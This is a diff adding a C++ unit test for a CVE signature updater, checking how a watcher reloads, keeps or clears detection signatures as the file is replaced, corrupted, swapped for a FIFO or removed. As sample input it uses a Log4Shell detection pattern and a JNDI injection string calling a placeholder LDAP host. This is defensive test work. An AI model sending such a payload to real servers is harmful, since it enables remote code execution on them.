@@ -1,6 +1,7 @@
 #include "cve/updater.h"
 
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 
 #include <filesystem>
 #include <fstream>
@@ -210,6 +211,74 @@ TEST_F(Updater, SaveFailureKeepsTheNewSetActive) {
   int entries = 0;
   for ([[maybe_unused]] const auto& e : std::filesystem::directory_iterator(dataDir())) ++entries;
   EXPECT_EQ(entries, 1);  // no temporary file left behind
+}
+
+// The running agent's view: each look installs the file only when it was replaced, removed
+// or came back, and a damaged file keeps what is active and is reported once.
+TEST_F(Updater, ReloadFollowsTheFileAsOtherProcessesReplaceIt) {
+  CVEUpdater watcher(dataDir(), url(), transport_);
+  SetCVESignatures({sig("CVE-LEFTOVER", "leftover")});
+
+  // No file: the first look installs the empty set, as a start would; then nothing to do.
+  auto r = watcher.ReloadIfChanged();
+  ASSERT_TRUE(r) << r.error().text();
+  EXPECT_TRUE(*r);
+  EXPECT_TRUE(DetectCVE("leftover").empty());
+  r = watcher.ReloadIfChanged();
+  ASSERT_TRUE(r);
+  EXPECT_FALSE(*r);
+
+  // `cve update` in another process replaces the file (its set is active only there, so the
+  // one here is cleared before each look).
+  ServeSignatures({sig("CVE-2021-44228", R"(\$\{jndi:)")});
+  CVEUpdater cli(dataDir(), url(), transport_);
+  ASSERT_TRUE(cli.UpdateSignatures(core::Context::Background(), "t"));
+  SetCVESignatures({});
+  r = watcher.ReloadIfChanged();
+  ASSERT_TRUE(r) << r.error().text();
+  EXPECT_TRUE(*r);
+  EXPECT_EQ(ids(DetectCVE("GET /${jndi:ldap://198.51.100.7/a}")),
+            (std::vector<std::string>{"CVE-2021-44228"}));
+  EXPECT_EQ(watcher.GetAllSignatures(), cli.GetAllSignatures());
+  EXPECT_EQ(watcher.LastUpdate(), cli.LastUpdate());
+  r = watcher.ReloadIfChanged();
+  ASSERT_TRUE(r);
+  EXPECT_FALSE(*r);
+
+  ServeSignatures({sig("CVE-A", "wp-admin"), sig("CVE-B", "jndi")});
+  ASSERT_TRUE(cli.UpdateSignatures(core::Context::Background(), "t"));
+  SetCVESignatures({});
+  r = watcher.ReloadIfChanged();
+  ASSERT_TRUE(r && *r);
+  EXPECT_EQ(ids(DetectCVE("/wp-admin ${jndi:")), (std::vector<std::string>{"CVE-A", "CVE-B"}));
+
+  // Damaged: the active set stays, the error comes once.
+  writeAll(file(), "{\"signatures\": [");
+  r = watcher.ReloadIfChanged();
+  ASSERT_FALSE(r);
+  EXPECT_TRUE(r.error().text().starts_with("failed to parse signatures: ")) << r.error().text();
+  EXPECT_EQ(ids(DetectCVE("wp-admin")), (std::vector<std::string>{"CVE-A"}));
+  EXPECT_EQ(watcher.CustomSignatureCount(), 2);
+  r = watcher.ReloadIfChanged();
+  ASSERT_TRUE(r);
+  EXPECT_FALSE(*r);
+
+  // A FIFO in its place is refused without opening it, which would wait for a writer.
+  std::filesystem::remove(file());
+  ASSERT_EQ(mkfifo(file().c_str(), 0600), 0);
+  r = watcher.ReloadIfChanged();
+  ASSERT_FALSE(r);
+  EXPECT_EQ(r.error().text(),
+            "failed to read signatures: " + file().string() + " is not a regular file");
+  EXPECT_EQ(ids(DetectCVE("wp-admin")), (std::vector<std::string>{"CVE-A"}));
+
+  // Removed: nothing stays active, as after a restart.
+  std::filesystem::remove(file());
+  r = watcher.ReloadIfChanged();
+  ASSERT_TRUE(r && *r);
+  EXPECT_TRUE(DetectCVE("/wp-admin ${jndi:").empty());
+  EXPECT_EQ(watcher.CustomSignatureCount(), 0);
+  EXPECT_EQ(watcher.LastUpdate(), core::Time{});
 }
 
 TEST(UpdateURL, FollowsThePlatformOverride) {
